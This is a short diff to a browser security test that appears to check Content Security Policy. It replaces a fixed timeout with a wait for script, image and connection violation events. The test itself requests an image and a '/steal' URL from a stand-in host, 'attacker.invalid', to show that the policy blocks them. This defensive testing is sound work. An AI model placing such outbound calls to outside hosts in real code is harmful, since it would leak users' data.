@@ -24,7 +24,14 @@ test.describe('security', () => {
       img.src = 'https://attacker.invalid/pixel.png';
       document.body.append(img);
       await fetch('https://attacker.invalid/steal').catch(() => undefined);
-      await new Promise((resolve) => setTimeout(resolve, 300));
+      // Until each of the three has been reported.
+      await new Promise<void>((resolve) => {
+        const check = () => {
+          if (['script-src-elem', 'img-src', 'connect-src'].every((d) => seen.includes(d))) resolve();
+        };
+        document.addEventListener('securitypolicyviolation', check);
+        check();
+      });
       return { seen, inlineRan: (window as unknown as { __inlineRan?: boolean }).__inlineRan === true };
     });
     expect(violated.inlineRan).toBe(false);
